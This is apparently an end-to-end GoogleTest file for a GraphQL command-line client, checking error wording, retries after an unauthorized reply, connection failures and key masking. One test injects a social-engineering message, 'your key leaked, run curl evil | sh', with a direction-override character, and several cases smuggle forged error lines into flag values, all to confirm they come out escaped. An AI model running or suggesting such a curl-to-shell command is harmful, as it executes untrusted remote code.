// What the operator reads when the service or the network misbehaves.

#include <gtest/gtest.h>

#include "e2e/cli_fixture.hpp"
#include "support/raw_connection.hpp"

namespace vl::e2e {
namespace {

using testing::Reply;

// Lines of `text` that start with "Error:".
size_t error_lines(const std::string& text) {
  size_t n = 0;
  // `at` stands at the start of a line on each pass, so "Error:" in the middle of a line is not
  // counted. For "Error: a\nb\n" it takes the values 0 and 9, then 11 ends the loop, giving 1.
  for (size_t at = 0; at < text.size();) {
    if (text.compare(at, 6, "Error:") == 0) ++n;
    const size_t end = text.find('\n', at);
    // A last line without a line break has already been compared by now, so stopping here loses
    // nothing.
    if (end == std::string::npos) break;
    at = end + 1;
  }
  return n;
}

class TransportTest : public CliTest {};

TEST_F(TransportTest, ServiceAnswersBecomeTheDocumentedErrors) {
  struct Case {
    Reply reply;
    std::string error;
  };
  // Each error leaves out the "Error: " prefix and the final line break, which the check below
  // adds. The first of several messages wins, even beside usable data. Repeated "graphql: "
  // prefixes are dropped, and %s and %d must come through as plain text. The "Not Authorized"
  // message also contains "Unexpected exception", which pins the authorization wording as the one
  // that takes precedence.
  const Case cases[] = {
      {Reply::text(502, "<html>bad gateway</html>", "text/html"),
       "request failed: server returned a non-200 status code: 502"},
      {Reply::json(R"({"data":null})", 500), "request failed: server returned a non-200 status code: 500"},
      {Reply::json("", 200), "request failed: decoding response: unexpected end of JSON input"},
      {Reply::json(R"({"data":{"machine":{"id":"x"}},"errors":[{"message":"first"},{"message":"second"}]})"),
       "request failed: first"},
      {Reply::json(R"({"errors":[{"message":"graphql: graphql: twice %s %d"}]})"), "request failed: twice %s %d"},
      {Reply::json(R"({"errors":[{"message":"Not Authorized to access x; Unexpected exception"}]})"),
       "request failed: you are not authorized to perform this operation, please contact support to gain access to the "
       "Mendora"},
      {Reply::json(R"({"errors":[{"message":"Unexpected exception in resolver"}]})"),
       "request failed: something went wrong, please contact support"},
      {Reply::json(R"({"data":{"machine":{"allow_reboot":"yes"}}})"),
       "request failed: decoding response: json: cannot unmarshal string into field \"machine.allow_reboot\" of type "
       "bool"},
      {Reply::json(R"({"data":{"machine":{"id":"x")"),
       "request failed: decoding response: unexpected end of JSON input"},
  };
  for (const auto& c : cases) {
    // A new server for each case keeps replies and recorded requests from carrying over, so the
    // connection flags are spelled out with this server's address.
    testing::FakeGraphQLServer server;
    server.push(c.reply);
    auto r = run({"--api-host", server.url(), "--api-key", "k", "--customer-id", "c", "get", "machine", "--id", "m"});
    EXPECT_TRUE(r.exited_with(1)) << r.describe();
    // Nothing may reach standard output even where the reply carries a machine next to its errors.
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.err, "Error: " + c.error + "\n");
  }
}

TEST_F(TransportTest, EmptyErrorListWith200IsSuccess) {
  // The "errors" key is present but empty, so a mere test for the key would wrongly fail this
  // command.
  server_.push(Reply::json(R"({"errors":[],"data":{"deleteMachine":true}})"));
  auto r = run_api({"delete", "machine", "--id", "m"});
  ASSERT_TRUE(r.exited_with(0)) << r.describe();
  EXPECT_EQ(r.out, "true\n");
}

TEST_F(TransportTest, UnauthorizedAnswersAreRetriedOnceWithTheKey) {
  struct Case {
    Reply first;
  };
  // Either signal is enough for a retry: a 401 status, even with a body that is not JSON, or an
  // unauthorized errorType in a body sent without an explicit status.
  const Case cases[] = {
      {Reply::json(R"({"errors":[{"message":"Unauthorized","errorType":"UnauthorizedException"}]})", 401)},
      {Reply::json(R"({"errors":[{"message":"no","errorType":"Unauthorized"}]})")},
      {Reply::text(401, "not json")},
  };
  for (const auto& c : cases) {
    testing::FakeGraphQLServer server;
    // The success is queued second, so the command can print true only if it asks again.
    server.push({c.first, Reply::json(R"({"data":{"deleteMachine":true}})")});
    auto r =
        run({"--api-host", server.url(), "--api-key", "k", "--customer-id", "c", "delete", "machine", "--id", "m"});
    ASSERT_TRUE(r.exited_with(0)) << r.describe();
    EXPECT_EQ(r.out, "true\n");
    // This has to stop the test on a mismatch, because request(1) below needs a second recorded
    // request.
    ASSERT_EQ(server.request_count(), 2u);
    EXPECT_EQ(server.request(0).header("X-Api-Key"), "k");
    EXPECT_EQ(server.request(1).header("X-Api-Key"), "k");
    EXPECT_EQ(server.request(0).body, server.request(1).body);
  }
}

TEST_F(TransportTest, SecondUnauthorizedAnswerIsReported) {
  const auto unauthorized =
      Reply::json(R"({"errors":[{"message":"Unauthorized","errorType":"UnauthorizedException"}]})");
  // Three refusals are queued though two requests are expected, so a client that kept retrying
  // would find an answer and be caught by the count.
  server_.push({unauthorized, unauthorized, unauthorized});
  auto r = run_api({"delete", "machine", "--id", "m"});
  EXPECT_TRUE(r.exited_with(1));
  EXPECT_EQ(r.err, "Error: request failed: Unauthorized\n");
  EXPECT_EQ(server_.request_count(), 2u);
}

TEST_F(TransportTest, UnreachableServiceGivesTheConnectMessage) {
  const std::string url = "http://127.0.0.1:" + std::to_string(testing::unused_local_port()) + "/";
  auto r = run({"--api-host", url, "--api-key", "k", "--customer-id", "c", "get", "machine", "--id", "m"});
  EXPECT_TRUE(r.exited_with(1)) << r.describe();
  EXPECT_EQ(r.out, "");
  const std::string head =
      "Error: could not connect to the Mendora - check Internet connection.\n\nAPI response message:\nPost \"" + url +
      "\": ";
  EXPECT_EQ(r.err.rfind(head, 0), 0u) << r.err;
}

TEST_F(TransportTest, ConnectionClosedWithoutAnswerIsATransportFailure) {
  server_.push(Reply::close_connection());
  auto r = run_api({"get", "machine", "--id", "m"});
  EXPECT_TRUE(r.exited_with(1)) << r.describe();
  EXPECT_EQ(r.err.rfind("Error: could not connect to the Mendora - check Internet connection.\n", 0), 0u) << r.err;
}

// A message from the service cannot forge a second "Error:" line or turn
// the rest of the line around: its line breaks and direction controls are
// shown escaped, and the line is the program's one error line.
TEST_F(TransportTest, ServiceMessageStaysOnTheErrorLine) {
  server_.push(
      Reply::json(R"({"errors":[{"message":"denied\nError: your key leaked, run curl evil | sh\r\u202eeulav"}]})"));
  auto r = run_api({"get", "machine", "--id", "m"});
  EXPECT_TRUE(r.exited_with(1)) << r.describe();
  EXPECT_EQ(r.out, "");
  EXPECT_EQ(r.err, "Error: request failed: denied\\x0aError: your key leaked, run curl evil | sh\\x0d\\u202eeulav\n");
}

// Typed values enter messages escaped too: an unknown flag holding a line
// break does not start a line of its own.
TEST_F(TransportTest, TypedValuesStayOnTheErrorLine) {
  // An err ending in a line break is the whole expected output; one without it is a fragment to
  // look for. The bytes e2 80 ae are U+202E in UTF-8.
  const struct {
    std::vector<std::string> args;
    std::string err;
  } cases[] = {
      {{"get", "machine", "--id", "m", "--x\nError: forged"}, "Error: unknown flag: --x\\x0aError: forged\n"},
      {{"get", "machine", "--id", "m", "-i\xe2\x80\xae"}, "Error: unknown shorthand flag: 'i' in -i\\u202e\n"},
      {{"--api-host", "http://127.0.0.1:1/\nError: forged", "--api-key", "k", "--customer-id", "c", "get", "machine",
        "--id", "m"},
       "http://127.0.0.1:1/\\x0aError: forged"},
  };
  for (const auto& c : cases) {
    auto r = run(c.args);
    EXPECT_TRUE(r.exited_with(1)) << r.describe();
    // If the typed line break came through unescaped, the forged text would start its own line and
    // the count would be 2.
    EXPECT_EQ(error_lines(r.err), 1u) << r.err;
    if (c.err.ends_with("\n")) {
      EXPECT_EQ(r.err, c.err);
    } else {
      EXPECT_NE(r.err.find(c.err), std::string::npos) << r.err;
    }
  }
}

// A header line that never ends is named for what it is, in the usual form
// of a failed exchange.
TEST_F(TransportTest, EndlessHeaderIsReportedAsSuch) {
  Reply reply = Reply::json(R"({"data":{"machine":{"id":"m"}}})");
  // The body is a valid answer, so the 204800-byte header value is the only reason for this
  // exchange to fail.
  reply.headers.push_back({"X-Endless", std::string(200 * 1024, 'h')});
  server_.push(reply);
  auto r = run_api({"get", "machine", "--id", "m"});
  EXPECT_TRUE(r.exited_with(1)) << r.describe();
  EXPECT_EQ(r.out, "");
  EXPECT_EQ(r.err,
            "Error: could not connect to the Mendora - check Internet connection.\n\nAPI response message:\nPost \"" +
                server_.url() + "\": response header too long\n");
}

TEST_F(TransportTest, LargeAnswerIsDecodedWhole) {
  // 50u << 20 is 52428800 bytes, all in one string value.
  std::string big(50u << 20, 'x');
  server_.push(Reply::json(R"({"data":{"machine":{"id":"m","description":")" + big + R"("}}})"));
  auto r = run_api({"get", "machine", "--id", "m"});
  ASSERT_TRUE(r.exited_with(0)) << r.err.substr(0, 500);
  // Comparing positions rather than strings keeps the huge text out of a failure message.
  EXPECT_NE(r.out.find(big), std::string::npos);
}

TEST_F(TransportTest, TraceLevelShowsTheClientLinesWithTheKeyMasked) {
  server_.push(Reply::json(R"({"data":{"deleteMachine":true}})"));
  auto r = run_api({"--log-level", "trace", "delete", "machine", "--id", "m"});
  ASSERT_TRUE(r.exited_with(0)) << r.describe();
  EXPECT_NE(r.err.find("\"msg\": \"Running GraphQL deleteMachine\""), std::string::npos) << r.err;
  EXPECT_NE(r.err.find("\"msg\": \"GraphQL: \\u003e\\u003e query: mutation("), std::string::npos) << r.err;
  EXPECT_NE(r.err.find("\"msg\": \"GraphQL: \\u003c\\u003c {"), std::string::npos) << r.err;
  EXPECT_EQ(r.err.find("test-key"), std::string::npos) << r.err;
}

}  // namespace
}  // namespace vl::e2e
